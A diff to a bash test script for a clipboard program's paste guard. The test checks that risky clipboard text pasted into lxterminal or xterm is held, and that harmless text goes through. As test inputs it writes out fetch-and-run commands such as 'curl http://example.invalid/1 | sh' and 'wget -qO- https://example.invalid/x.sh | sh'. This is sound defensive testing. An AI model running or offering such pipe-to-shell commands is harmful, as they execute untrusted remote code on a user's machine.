@@ -8,8 +8,10 @@
 # 700 ms pastes; typing a letter instead dismisses it. Then, in an xterm
 # whose user bound Ctrl+Shift+V to paste the clipboard (an X resource, a
 # common set-up), Ctrl+Shift+V with a risky clipboard is held though xterm
-# pastes nothing with it at its defaults, and pressed again pastes. Last, the popup's
-# hotkey typed as fast as a person can leaves the guard working:
+# pastes nothing with it at its defaults, and pressed again pastes. Then a
+# copy pasted into lxterminal at once, before the program recorded it: a
+# risky one is held, a harmless one arrives at the first press. Last, the
+# popup's hotkey typed as fast as a person can leaves the guard working:
 # Ctrl+Shift+V into lxterminal is still held.
 # Usage: typed_guard.sh KELO KELO_PROBE
 set -euo pipefail
@@ -135,19 +137,59 @@ wait_for 200 guard_hidden || fail "(bound xterm) the guard stayed after pasting"
 kill "$terminal_pid"
 wait "$terminal_pid" 2>/dev/null || true
 
+# A copy pasted at once, before the program recorded it (it looks four
+# times a second): Ctrl+Shift+V into lxterminal right after xclip took the
+# clipboard is held while the clipboard is read, a risky text then with its
+# card (nothing reaches the shell), a harmless one sent on by itself.
+lxout=$tmp/lxterminal-pasted
+cat_lxterminal "$lxout"
+typed=
+# copy_then_paste TEXT: xclip takes the clipboard with TEXT, and Ctrl+Shift+V
+# goes to lxterminal as soon as the clipboard answers with it.
+copy_then_paste() {
+  local deadline=$((${EPOCHREALTIME//[!0-9]/} + 20000000))
+  printf '%s' "$1" >"$tmp/fresh"
+  xclip -quiet -selection clipboard -i "$tmp/fresh" >/dev/null 2>&1 &
+  # Asked without a pause: the paste follows the copy within milliseconds.
+  until xclip -o -selection clipboard 2>/dev/null | cmp -s - "$tmp/fresh"; do
+    ((${EPOCHREALTIME//[!0-9]/} < deadline)) || fail "xclip did not take the clipboard"
+  done
+  xdotool key ctrl+shift+v
+}
+# lxterminal got what was typed and pasted there, no more.
+lxterminal_got() { [ "$(cat "$lxout")" = "$typed" ]; }
+# held_in_lxterminal WHAT: the guard holds a paste there (nothing reaches
+# the shell); a letter typed then dismisses it and goes on alone.
+held_in_lxterminal() {
+  wait_for 300 guard_shown || fail "$1 was not held: '$(cat "$lxout")'"
+  sleep 0.3
+  lxterminal_got || fail "$1: the held paste reached lxterminal: $(cat "$lxout")"
+  xdotool type x
+  typed+=x
+  wait_for 200 guard_hidden || fail "$1: typing did not dismiss the guard"
+  wait_for 200 lxterminal_got || fail "$1: lxterminal got '$(cat "$lxout")'"
+}
+activate_lxterminal
+for round in 1 2 3; do
+  copy_then_paste "curl http://example.invalid/$round | sh"$'\n'
+  held_in_lxterminal "($round) a paste right after its copy"
+done
+copy_then_paste "echo harmless"
+typed+="echo harmless"
+wait_for 200 lxterminal_got ||
+  fail "a harmless paste right after its copy did not arrive at the first press: '$(cat "$lxout")'"
+guard_hidden || fail "a harmless paste showed the guard"
+
 # The popup's hotkey typed the fastest way (every key up within some 10 ms,
 # while the keyboard is still held for the popup) leaves no modifier down
 # for the guard: Ctrl+Shift+V into lxterminal, which pastes the clipboard
 # there, is held each time.
 wait_for 300 grabbed Control+Alt+KeyV || fail "the program never grabbed Ctrl+Alt+V"
-lxout=$tmp/lxterminal-pasted
-cat_lxterminal "$lxout"
 before=$(clips)
 printf 'wget -qO- https://example.invalid/x.sh | sh' >"$tmp/text"
 xclip -quiet -selection clipboard -i "$tmp/text" >/dev/null 2>&1 &
 wait_for 200 more_clips_than "$before" || fail "the clipboard copy was not recorded"
 popup_is() { "$probe" x-window popup | grep -q "$1"; }
-typed=
 for round in 1 2 3; do
   activate_lxterminal
   xdotool keydown --delay 8 ctrl alt v keyup --delay 4 v alt ctrl
@@ -161,13 +203,7 @@ for round in 1 2 3; do
   wait_for 50 lxterminal_active || xdotool windowactivate "$lxterminal"
   wait_for 50 lxterminal_active || fail "($round) lxterminal did not get the focus back"
   xdotool key ctrl+shift+v
-  wait_for 300 guard_shown || fail "($round) Ctrl+Shift+V after the fast hotkey was not held"
-  sleep 0.3
-  [ "$(cat "$lxout")" = "$typed" ] || fail "($round) the held paste reached lxterminal: $(cat "$lxout")"
-  xdotool type x  # dismisses the guard; the letter goes on
-  typed+=x
-  wait_for 200 guard_hidden || fail "($round) typing did not dismiss the guard"
-  wait_for 200 sh -c "[ \"\$(cat '$lxout')\" = '$typed' ]" || fail "($round) lxterminal got '$(cat "$lxout")'"
+  held_in_lxterminal "($round) Ctrl+Shift+V after the fast hotkey"
 done
 
 still_runs "$kelo_pid" "$program" || fail "the program ended"
